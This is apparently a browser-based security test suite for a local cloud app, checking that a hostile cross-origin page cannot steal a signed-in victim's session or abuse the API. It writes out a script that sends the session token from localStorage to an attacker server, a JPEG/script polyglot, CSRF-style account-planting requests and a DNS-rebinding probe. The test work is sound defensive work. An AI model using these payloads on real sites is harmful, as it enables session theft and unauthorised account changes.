// A hostile page in a real browser, on another loopback origin, against a victim signed in to the
// local cloud in the same browser: it may not sign in as anyone, read the accounts, open a socket,
// pass a rebound host name off as ours, or get a stored file to run as a page of our origin.
import http from 'node:http';
import { type AddressInfo } from 'node:net';

import type { Browser, BrowserContext, Page } from 'playwright-core';

import { SESSION_KEY } from '@/cloud/local/auth';
import { newId } from '@/cloud/refs';

import { startTestCloud, type TestCloud } from '@test/cloud';
import { launchBrowser } from './harness';

jest.setTimeout(60_000);

let cloud: TestCloud;
let browser: Browser;
let context: BrowserContext;
let victim: { uid: string; token: string };
let attacker: { url: string; leaks: string[]; page: string; close(): Promise<void> };

/** The attacker's own server: serves its page and writes down whatever reaches /leak. */
async function attackerServer() {
  const leaks: string[] = [];
  let page = '';
  const server = http.createServer((req, res) => {
    // Cuts off the six characters of "/leak?" and decodes the rest: "/leak?null" is recorded as
    // "null".
    if (req.url?.startsWith('/leak')) leaks.push(decodeURIComponent(req.url.slice(6)));
    res.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
    // The HTML is read from the shared object on each request, so attackerPage can swap it before
    // a visit; the local `page` just supplies the first value. Other paths, such as an icon
    // request, get an empty body.
    res.end(req.url === '/' ? attacker.page : '');
  });
  // Port 0 lets the system pick a free port, which is known once the server listens; the address
  // is built after that.
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    leaks,
    page,
    // The callback runs when the open connections have ended, so the browser should be closed
    // before this is awaited.
    close: () => new Promise<void>((r) => server.close(() => r())),
  };
}

/**
 * A function rather than a constant, because the address it reports to exists only after beforeAll
 * has run. `String` turns a missing token into the text "null", so the script reports even when it
 * finds nothing.
 */
const leakScript = () =>
  `<script>fetch('${attacker.url}/leak?' + encodeURIComponent(String(localStorage.getItem('${SESSION_KEY}'))))</script>`;

beforeAll(async () => {
  cloud = await startTestCloud();
  victim = await cloud.signUp('victim@velora.test', 'Victim');
  attacker = await attackerServer();
  // The rule applies inside this browser alone: rebind.test leads to the local machine without any
  // DNS entry.
  browser = await launchBrowser([`--host-resolver-rules=MAP rebind.test 127.0.0.1`]);
  // One context serves all the tests, so the pages share its storage. The victim's session is
  // therefore present whenever a page runs on the app's origin.
  context = await browser.newContext({
    viewport: { width: 412, height: 860 },
    hasTouch: true,
    isMobile: true,
  });
  // The victim is signed in to the app's origin in this browser.
  const page = await context.newPage();
  // Local storage belongs to an origin, so the app's own address must be open before the session
  // is written.
  await page.goto(cloud.url);
  const session = JSON.stringify({ token: victim.token, user: { uid: victim.uid } });
  // The session is already JSON text; the second `stringify` makes it a quoted string literal
  // inside the script source, so its own quotes don't end the literal.
  await page.evaluate(
    `localStorage.setItem(${JSON.stringify(SESSION_KEY)}, ${JSON.stringify(session)})`,
  );
  await page.close();
});
afterAll(async () => {
  // The browser goes first, which drops its connections to both servers. The optional calls cover
  // a setup that failed halfway.
  await browser?.close();
  await attacker?.close();
  await cloud?.close();
});

async function attackerPage(html = '<title>free prizes</title>'): Promise<Page> {
  // Must be set before the visit, since the server hands out whatever is here when the request
  // arrives.
  attacker.page = html;
  const page = await context.newPage();
  await page.goto(attacker.url);
  return page;
}

/** Whether a leak arrives within a moment. */
async function leaked(): Promise<boolean> {
  // Nothing signals that a leak will not come, so a fixed half second is allowed. The first test
  // shows that a script that does run is noticed with this wait.
  await new Promise((r) => setTimeout(r, 500));
  return attacker.leaks.length > 0;
}

it('detects a leak when the script does run (on its own origin, where there is no token)', async () => {
  const page = await attackerPage(leakScript());
  expect(await leaked()).toBe(true);
  // `splice(0)` returns the entries and empties the list. A leftover entry would make `leaked()`
  // true in the later tests.
  expect(attacker.leaks.splice(0)).toEqual(['null']);
  await page.close();
});

it("keeps a stranger's page away from the accounts, the stand-in and the socket", async () => {
  // The page's own script, as a stranger would write it.
  const api = `${cloud.url}/api/v1`;
  // `tried` turns success and failure alike into a plain object, so one refused call doesn't stop
  // the others. `window.outcome` is assigned after the last of them has finished, which makes
  // waiting for it enough.
  const page = await attackerPage(`<script>
    const tried = (run) => run().then((read) => ({ read }), (e) => ({ refused: String(e) }));
    (async () => {
      window.outcome = {
        list: await tried(async () => (await fetch('${api}/auth/accounts')).text()),
        signIn: await tried(async () => (await fetch('${api}/auth/sign-in', {
          method: 'POST',
          headers: { 'Content-Type': 'application/json' },
          body: JSON.stringify({ uid: '${victim.uid}' }),
        })).text()),
        // A simple request goes out without asking; the server must refuse it itself.
        blind: await tried(async () => {
          await fetch('${api}/auth/accounts', {
            method: 'POST',
            mode: 'no-cors',
            headers: { 'Content-Type': 'text/plain' },
            body: JSON.stringify({ email: 'planted@evil.test', displayName: 'P' }),
          });
          return 'sent';
        }),
        socket: await new Promise((resolve) => {
          const s = new WebSocket('${cloud.url.replace('http', 'ws')}/ws');
          s.onopen = () => resolve('open');
          s.onerror = () => resolve('refused');
        }),
      };
    })();
  </script>`);
  await page.waitForFunction('window.outcome !== undefined');
  const outcome = (await page.evaluate('window.outcome')) as Record<string, unknown>;
  // This is Chromium's message when a cross-origin answer is withheld; the page's script gets
  // neither status nor body.
  expect(outcome.list).toEqual({ refused: expect.stringContaining('Failed to fetch') });
  expect(outcome.signIn).toEqual({ refused: expect.stringContaining('Failed to fetch') });
  // A no-cors request resolves without revealing the answer, so "sent" just means that it went
  // out. The proof is the next line: the server made no account.
  expect(outcome.blind).toEqual({ read: 'sent' });
  expect(cloud.server.accounts.findByEmail('planted@evil.test')).toBeUndefined();
  expect(outcome.socket).toBe('refused');
  await page.close();
});

it('refuses a host name rebound to this machine, for pages and for calls', async () => {
  const page = await context.newPage();
  const res = await page.goto(`http://rebind.test:${cloud.port}/`);
  // The name leads to the same server and port, but the request carries rebind.test as its host,
  // and the server answers 421.
  expect(res?.status()).toBe(421);
  // The path is relative, so for the browser this call stays within the page's own origin and no
  // cross-origin check applies. The refusal has to come from the server.
  const status = await page.evaluate(`fetch('/api/v1/auth/accounts', {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ email: 'rebound@evil.test', displayName: 'R' }),
  }).then((r) => r.status)`);
  expect(status).toBe(421);
  expect(cloud.server.accounts.findByEmail('rebound@evil.test')).toBeUndefined();
  await page.close();
});

describe('a stored file opened from a link on the stranger page', () => {
  const open = async (path: string) => {
    // The token is taken from the server's own record, so the link opens the file and the test is
    // about how the browser then treats it.
    const rec = cloud.server.files.get(path)!;
    const url = `${cloud.url}/api/v1/files/${path}?token=${rec.token}`;
    const page = await attackerPage(`<a id="go" href="${url}">cute cat</a>`);
    // Listening starts before the click, or a quick download could be missed. With none in 3 s the
    // promise gives null instead of failing, so a caller expecting a picture can ignore it.
    const download = page.waitForEvent('download', { timeout: 3000 }).catch(() => null);
    await page.click('#go');
    return { page, download };
  };

  it('shows a picture holding a script as a picture, and runs nothing', async () => {
    const polyglot = Buffer.concat([
      Buffer.from([0xff, 0xd8, 0xff, 0xe0]),
      Buffer.from(leakScript()),
    ]);
    const at = `chat_images/${victim.uid}/1700000000000_${newId()}`;
    const res = await fetch(`${cloud.url}/api/v1/files/${at}`, {
      method: 'PUT',
      headers: { Authorization: `Bearer ${victim.token}`, 'Content-Type': 'image/jpeg' },
      body: polyglot,
    });
    expect(res.status).toBe(200);
    const { page } = await open(at);
    await page.waitForURL((url) => url.pathname.endsWith(at));
    expect(await leaked()).toBe(false);
    await page.close();
  });

  it('only downloads a page stored before the type checks, and runs nothing', async () => {
    // Writes straight into the file store, past the upload route, so that the file carries the
    // type text/html.
    cloud.server.files.put('chat_images/page', Buffer.from(leakScript()), 'text/html', victim.uid);
    const { page, download } = await open('chat_images/page');
    // Null would mean that no download began within the 3 s.
    expect(await download).not.toBeNull();
    expect(await leaked()).toBe(false);
    await page.close();
  });
});
